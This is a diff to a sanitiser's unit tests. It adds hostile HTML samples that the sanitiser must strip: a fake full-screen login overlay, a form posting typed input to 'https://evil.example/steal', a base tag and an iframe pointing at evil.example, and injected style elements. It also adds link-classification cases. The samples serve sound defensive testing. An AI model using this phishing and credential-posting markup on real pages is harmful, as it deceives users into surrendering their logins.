@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest'
-import { safeHtml } from './safeHtml'
+import { articleLink, safeHtml } from './safeHtml'
 
 /** Renders sanitised HTML and reports everything in it that could run. */
 function runnableParts(html: string) {
@@ -51,14 +51,58 @@ describe('safeHtml', () => {
     const html =
       '<h3>要点</h3><p style="color: red">保留<strong>原始文件</strong></p>' +
       '<ul><li>尽早存证</li></ul><img src="https://cdn.example/a.png" alt="示意图">' +
+      '<table><tr><td colspan="2">费用</td></tr></table>' +
       '<a href="https://veltora.example/help">了解更多</a>'
     const host = document.createElement('div')
     host.innerHTML = safeHtml(html)
     expect(host.querySelector('h3')?.textContent).toBe('要点')
     expect(host.querySelector('strong')?.textContent).toBe('原始文件')
-    expect(host.querySelector('p')?.getAttribute('style')).toContain('color')
+    expect(host.querySelector('p')?.getAttribute('style')).toBeNull()
+    expect(host.querySelector('td')?.getAttribute('colspan')).toBe('2')
     expect(host.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png')
     expect(host.querySelector('a')?.getAttribute('href')).toBe('https://veltora.example/help')
+  })
+
+  it.each([
+    ['a style element', '<style>.vlt-titlebar { display: none }</style>'],
+    ['an inline style', '<div style="position: fixed; inset: 0; z-index: 9999">登录</div>'],
+    ["the app's own classes and ids", '<div class="van-overlay vlt-page" id="app">登录</div>'],
+    [
+      'a form that sends what is typed elsewhere',
+      '<form action="https://evil.example/steal" method="post"><input name="phone"><textarea></textarea>' +
+        '<select><option>1</option></select><button formaction="https://evil.example">登录</button></form>',
+    ],
+    ['a dialog and a popover', '<dialog open>登录</dialog><div popover>登录</div>'],
+    ['a page-level tag', '<base href="https://evil.example/"><link rel="stylesheet" href="x.css"><meta>'],
+    [
+      'an svg or a frame',
+      '<svg width="2000"><rect></rect></svg><iframe src="https://evil.example"></iframe>',
+    ],
+  ])('takes out %s', (_case, hostile) => {
+    const host = document.createElement('div')
+    host.innerHTML = safeHtml(`<p>正文</p>${hostile}`)
+    const kept = [...host.querySelectorAll('*')]
+    expect(
+      kept.map((element) => element.tagName.toLowerCase()).filter((tag) => !['p', 'div'].includes(tag)),
+    ).toEqual([])
+    expect(kept.flatMap((element) => element.getAttributeNames())).toEqual([])
+    expect(host.textContent).toContain('正文')
+  })
+
+  it.each([
+    ['#/pages/home/allservice', { opens: 'in-app' }],
+    ['#section-2', { opens: 'in-app' }],
+    ['https://evil.example/login', { opens: 'outside', address: 'https://evil.example/login' }],
+    ['//evil.example/x', { opens: 'outside', address: 'https://evil.example/x' }],
+    [
+      '/wap/privacyPolicy3.html',
+      { opens: 'outside', address: 'https://app.example/wap/privacyPolicy3.html' },
+    ],
+    ['mailto:help@veltora.example', { opens: 'outside', address: 'mailto:help@veltora.example' }],
+    ['', { opens: 'nothing' }],
+    ['https://[bad', { opens: 'nothing' }],
+  ])('a link to "%s" %o', (href, expected) => {
+    expect(articleLink(href, 'https://app.example/index.html')).toEqual(expected)
   })
 
   it.each([[undefined], [null], [''], [42], [{ content: '<p>x</p>' }]])(
